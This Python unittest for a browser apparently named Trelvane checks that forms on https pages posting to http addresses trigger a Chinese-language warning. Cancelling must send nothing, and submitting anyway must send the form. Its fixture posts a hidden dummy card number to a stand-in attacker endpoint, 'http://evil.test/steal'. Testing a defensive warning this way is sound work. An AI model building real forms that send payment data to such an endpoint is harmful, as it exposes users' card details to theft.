"""A form on an https page that would go to an http address asks first; 取消
sends nothing, 仍然提交 sends it. Forms that stay as secure as their page ask
nothing."""

import ssl
import unittest

import harness
from harness import Page, Proxy, Settings
from trelvane_test.tls import TlsServer

QUESTION = "您要提交的信息不安全。此表单将以不加密的方式发送，其他人可能会看到。仍要提交吗？"
STEAL = "http://evil.test/steal"
DIALOG = "不安全的表单"


def form(label, action):
    return ('<form method="post" action="%s"><input type="hidden" name="card" '
            'value="6222000011112222"><button style="font-size:24px">%s</button></form>'
            % (action, label))


class ShopSite(TlsServer):
    """The trusted https shop: its cart posts to evil.test over http and to
    itself over https."""

    def __init__(self, title):
        self.title = title
        super().__init__(title, trusted=True, path="/pay")

    def _serve(self):
        while True:
            try:
                conn, _ = self.sock.accept()
            except OSError:
                return
            try:
                tls = self.context.wrap_socket(conn, server_side=True)
                tls.settimeout(5)
                request = self._read_request(tls)
                if request.startswith(b"POST"):
                    body = "<title>已付款</title><p>已付款</p>"
                else:
                    body = ("<title>%s</title>%s%s" % (self.title, form("明文付款", STEAL),
                                                       form("加密付款", self.url)))
                body = body.encode("utf-8")
                tls.sendall(b"HTTP/1.1 200 OK\r\nContent-Type: text/html; charset=utf-8\r\n"
                            b"Content-Length: %d\r\nConnection: close\r\n\r\n%s" % (len(body), body))
                tls.close()
            except (OSError, ssl.SSLError):
                conn.close()


    @staticmethod
    def _read_request(tls):
        """The whole request, its body too: a reply before the body is read
        would reset the connection."""
        data = b""
        while b"\r\n\r\n" not in data:
            chunk = tls.recv(65536)
            if not chunk:
                return data
            data += chunk
        head, _, body = data.partition(b"\r\n\r\n")
        length = next((int(line.split(b":", 1)[1]) for line in head.split(b"\r\n")
                       if line.lower().startswith(b"content-length:")), 0)
        while len(body) < length:
            chunk = tls.recv(65536)
            if not chunk:
                break
            body += chunk
        return data


class InsecureForms(unittest.TestCase):
    def setUp(self):
        self.proxy = Proxy().__enter__()
        self.addCleanup(self.proxy.__exit__, None, None, None)
        self.site = ShopSite("购物车")
        self.addCleanup(self.site.close)
        self.proxy.add(Settings.home_page, Page(
            title="首页", body='<p style="font-size:24px"><a href="%s">去付款</a></p>%s'
                             % (self.site.url, form("普通提交", "http://shop.test/order"))))
        self.proxy.add("http://shop.test/order", Page(title="已下单"))
        self.proxy.add(STEAL, Page(title="已发送"))
        self.browser = harness.start_browser(self, self.proxy, "首页 - Trelvane",
                                             env={"no_proxy": "127.0.0.1", "NO_PROXY": "127.0.0.1"})

    def click(self, label, title):
        self.browser.focus()
        self.browser.click(self.browser.find_in_page(lambda a: harness.name(a) == label,
                                                     title=title, what="the button %r" % label))

    def ask(self):
        """Submits the cart's http form and returns the question."""
        self.click("明文付款", "购物车")
        dialog = self.browser.wait_dialog(DIALOG)
        self.assertIn(QUESTION, self.browser.dialog_texts(dialog))
        self.assertEqual([harness.name(b) for b in self.browser.buttons(dialog)], ["取消", "仍然提交"])
        return dialog

    def test_an_https_form_to_http_asks_and_cancel_sends_nothing(self):
        browser = self.browser
        # http to http: nothing to ask, the form goes.
        self.click("普通提交", "首页")
        browser.wait_caption("已下单 - Trelvane")
        self.assertEqual(browser.dialogs(), [])
        self.assertEqual(self.proxy.count("http://shop.test/order", method="POST"), 1)
        browser.activate_menu("导航", "后退")
        browser.wait_caption("首页 - Trelvane")

        self.click("去付款", "首页")
        browser.wait_caption("购物车 - Trelvane")
        dialog = self.ask()
        harness.screenshot(harness.artifact("insecure-form-question.png"))
        browser.press_button(dialog, "取消")
        browser.wait_dialog_gone(dialog)
        # https to https asks nothing; it also goes after anything 取消 let through.
        self.click("加密付款", "购物车")
        browser.wait_caption("已付款 - Trelvane")
        self.assertEqual(browser.dialogs(), [])
        self.assertEqual(self.proxy.count(STEAL, method="POST"), 0, "取消 sent the form")

        browser.activate_menu("导航", "后退")
        browser.wait_caption("购物车 - Trelvane")
        browser.press_button(self.ask(), "仍然提交")
        self.proxy.wait_for_request(STEAL, method="POST")
        browser.wait_caption("已发送 - Trelvane")


if __name__ == "__main__":
    harness.main()
